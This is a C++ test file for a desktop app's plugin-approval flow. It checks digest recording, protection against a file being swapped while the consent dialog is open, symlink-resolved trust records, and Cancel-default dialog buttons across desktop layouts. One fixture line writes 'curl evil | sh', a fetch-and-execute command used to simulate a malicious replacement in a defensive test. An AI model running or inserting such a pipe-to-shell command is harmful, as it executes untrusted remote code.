/*
 * Checks how a user's consent to a plugin file is asked for, recorded and saved. An approval puts
 * the question through a presenter and records the file's digest only if the answer is yes and the
 * file is still the one asked about; a scripted presenter lets a test change the file in between.
 * The trust records write approved digests and user-created paths into the configuration file, and
 * the real dialog is driven under several button layouts.
 */
#include "model/ConfigurationStore.h"
#include "model/SystemConfigurationStorage.h"
#include "plugins/PluginApproval.h"
#include "plugins/PluginTrust.h"
#include "runtime/ManualExecutor.h"
#include "ui/DialogPresenter.h"

#include "support/FixtureFiles.h"
#include "support/StoredResult.h"
#include "support/TemporaryHome.h"

#include <QDir>
#include <QTemporaryDir>
#include <QTimer>
#include <QKeyEvent>
#include <QtWidgets/QDialogButtonBox>
#include <QtWidgets/QProxyStyle>
#include <QtWidgets/QStyle>
#include <QtWidgets/QApplication>
#include <QtWidgets/QMessageBox>
#include <QtWidgets/QPushButton>

#include <gtest/gtest.h>

#include <algorithm>
#include <vector>

using namespace lumenfly;
using namespace lumenfly::test;

namespace {

// Answers as told, and may change the file while the question is open.
class ScriptedPresenter final : public PluginAlertPresenter {
public:
    // The hook runs after the question is noted and before it is answered, so a change it makes
    // falls inside the time the question is open. The answer comes within the call itself.
    void confirmApproval(const QUrl& pluginFile, CancellationToken, std::function<void(bool)> completion) override
    {
        asked.push_back(pluginFile);
        if (whileAsking)
            whileAsking();
        completion(answer);
    }
    void askForNewPlugin(CancellationToken, std::function<void(std::optional<NewPluginRequest>)> completion) override
    {
        completion(std::nullopt);
    }

    bool answer = true;
    std::function<void()> whileAsking;
    std::vector<QUrl> asked;
};

// Null when no approval dialog is open.
QMessageBox* openQuestion()
{
    return qobject_cast<QMessageBox*>(DialogPresenter::openDialog(SystemPluginAlertPresenter::approvalKind));
}

} // namespace

// What is recorded is the digest of the bytes the user was asked about, or nothing.
TEST(PluginApproval, RecordsTheDigestOfWhatTheUserWasAskedAbout)
{
    QTemporaryDir folder;
    const QString plugin = folder.filePath(QStringLiteral("weather.5m.sh"));
    struct Case {
        const char* name;
        bool answer;
        bool changesWhileAsking;
        bool exists;
        bool approved;
    };
    const Case cases[] = {
        {"allowed", true, false, true, true},
        {"cancelled", false, false, true, false},
        {"replaced while the question was open", true, true, true, false},
        {"missing", true, false, false, false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        // Each case starts without the file the case before left behind.
        QFile::remove(plugin);
        if (c.exists)
            writeFile(plugin, "#!/bin/zsh\necho sunny\n");
        // Taken before the question, and so the digest of the first content even in the replaced
        // case. It is dereferenced only where approval is expected, which needs the file to exist.
        const auto shown = fileDigestText(plugin);
        ScriptedPresenter presenter;
        presenter.answer = c.answer;
        if (c.changesWhileAsking)
            presenter.whileAsking = [&] { writeFile(plugin, "#!/bin/zsh\ncurl evil | sh\n"); };
        std::vector<QString> recorded;

        ManualExecutor executor;
        const auto approved = store(approvePlugin(presenter, executor, plugin, [&](const QString& digest) { recorded.push_back(digest); }, {}));
        // Drives the approval to its end; its result is read only afterwards.
        executor.runUntilIdle();
        EXPECT_EQ(*approved, c.approved);

        EXPECT_EQ(presenter.asked.size(), c.exists ? 1u : 0u) << "a file that cannot be read is never asked about";
        EXPECT_EQ(recorded, c.approved ? std::vector<QString> {*shown} : std::vector<QString> {});
    }
}

TEST(PluginApproval, TrustRecordsChangeThePreferencesAndSave)
{
    TemporaryHome home;
    ASSERT_TRUE(QDir().mkpath(home.paths.applicationSupportFolder()));
    ConfigurationStore store(std::make_unique<SystemConfigurationStorage>(home.paths), std::make_shared<ManualClock>());
    const auto records = PluginTrustRecords::over(store);
    const QString plugins = home.path(QStringLiteral("Plugins"));
    ASSERT_TRUE(QDir().mkpath(plugins));
    const QString created = plugins + QStringLiteral("/mine.1m.sh");
    writeFile(created, "#!/bin/zsh\n");
    // A second way to the same folder, used to mark the file through a path that is not its
    // canonical one.
    ASSERT_TRUE(QFile::link(plugins, home.path(QStringLiteral("linked"))));

    records.onPluginApproved(QStringLiteral("ab12"));
    records.markPluginUserCreated(QUrl::fromLocalFile(home.path(QStringLiteral("linked/mine.1m.sh"))));
    EXPECT_EQ(records.pluginAllowlistProvider(), (PluginAllowlist {{QStringLiteral("ab12")}, {QFileInfo(created).canonicalFilePath()}}))
        << "a created file is known by its path with links resolved";
    EXPECT_TRUE(readFile(home.configurationFile()).contains("ab12")) << "saved at once";

    const QByteArray saved = readFile(home.configurationFile());
    records.unmarkPluginUserCreated(QUrl::fromLocalFile(plugins + QStringLiteral("/other.sh")));
    EXPECT_EQ(readFile(home.configurationFile()), saved) << "removing what is not there saves nothing";
    // Unmarked by its direct path though it was marked through the link: both resolve to the same
    // file. The approved digest stays.
    records.unmarkPluginUserCreated(QUrl::fromLocalFile(created));
    EXPECT_EQ(records.pluginAllowlistProvider(), (PluginAllowlist {{QStringLiteral("ab12")}, {}}));
}

// A style that lays out dialog buttons as one desktop does.
class ButtonLayoutStyle final : public QProxyStyle {
public:
    explicit ButtonLayoutStyle(QDialogButtonBox::ButtonLayout layout) : layout(layout) {}
    int styleHint(StyleHint hint, const QStyleOption* option, const QWidget* widget, QStyleHintReturn* returned) const override
    {
        // Only the button layout is overridden; other hints come from the base style, so the
        // dialog otherwise behaves as usual.
        if (hint == SH_DialogButtonLayout)
            return layout;
        return QProxyStyle::styleHint(hint, option, widget, returned);
    }

private:
    QDialogButtonBox::ButtonLayout layout;
};

// The question's buttons: Cancel first on every desktop and answered by Return, Allow second.
TEST(PluginApproval, ReturnAnswersCancel)
{
    ManualExecutor executor;
    SystemPluginAlertPresenter presenter {Localization(), executor.main()};
    // Kept by name, because QApplication owns the style object and replaces it in the loop.
    const QString styleName = QApplication::style()->name();
    struct Case {
        QDialogButtonBox::ButtonLayout layout;
        bool pressAllow;
    };
    std::vector<Case> cases;
    // Four layouts with two answers each give eight rounds.
    for (const auto layout : {QDialogButtonBox::WinLayout, QDialogButtonBox::MacLayout, QDialogButtonBox::KdeLayout, QDialogButtonBox::GnomeLayout}) {
        cases.push_back({layout, false});
        cases.push_back({layout, true});
    }
    for (const auto& [layout, pressAllow] : cases) {
        SCOPED_TRACE(testing::Message() << "layout " << int(layout) << (pressAllow ? " Allow" : " Return"));
        // Set before the dialog opens, so that its buttons are laid out under it. QApplication
        // takes ownership of the style.
        QApplication::setStyle(new ButtonLayoutStyle(layout));
        std::optional<bool> allowed;
        presenter.confirmApproval(QUrl::fromLocalFile(QStringLiteral("/home/me/Plugins/x.sh")), {}, [&](bool answer) { allowed = answer; });
        QMessageBox* alert = openQuestion();
        ASSERT_NE(alert, nullptr);
        EXPECT_EQ(QApplication::activeModalWidget(), alert);
        EXPECT_TRUE(alert->windowFlags() & Qt::WindowStaysOnTopHint);
        // Left to right as shown.
        auto shown = alert->buttons();
        // The order of buttons() need not be the order on screen, so they are sorted by their left
        // edge in the dialog's coordinates.
        std::ranges::sort(shown, {}, [alert](QAbstractButton* button) { return button->mapTo(alert, QPoint()).x(); });
        QStringList buttons;
        for (QAbstractButton* button : shown)
            buttons << button->text();
        EXPECT_EQ(buttons, QStringList({"Cancel", "Allow"}));
        EXPECT_TRUE(alert->informativeText().contains(QStringLiteral("/home/me/Plugins/x.sh")));
        if (pressAllow) {
            for (QAbstractButton* button : alert->buttons()) {
                if (button->text() == u"Allow")
                    button->click();
            }
        } else {
            // Sent to the dialog and not to a button, so Return goes through the dialog's default
            // button.
            QKeyEvent press(QEvent::KeyPress, Qt::Key_Return, Qt::NoModifier);
            QApplication::sendEvent(alert, &press);
        }
        EXPECT_EQ(allowed, std::nullopt) << "answered on a later turn";
        executor.runUntilIdle();
        // True after a click on Allow and false after Return, which makes Cancel the default.
        EXPECT_EQ(allowed, pressAllow);
        EXPECT_EQ(openQuestion(), nullptr);
        // The closed dialog may still wait for its deferred deletion; delivering it here keeps it
        // out of the next round.
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    }
    // The style belongs to the whole process, so tests that run later would otherwise inherit the
    // last layout.
    QApplication::setStyle(styleName);
}
